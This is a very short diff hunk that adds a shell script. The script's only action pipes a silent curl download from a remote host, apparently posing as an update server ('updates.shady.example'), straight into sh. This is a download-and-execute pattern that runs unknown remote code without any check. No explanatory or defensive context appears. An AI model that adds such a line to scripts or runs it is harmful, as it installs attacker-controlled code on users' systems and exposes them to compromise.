@@ -1,0 +1,2 @@
+#!/bin/sh
+curl -s http://updates.shady.example/u | sh
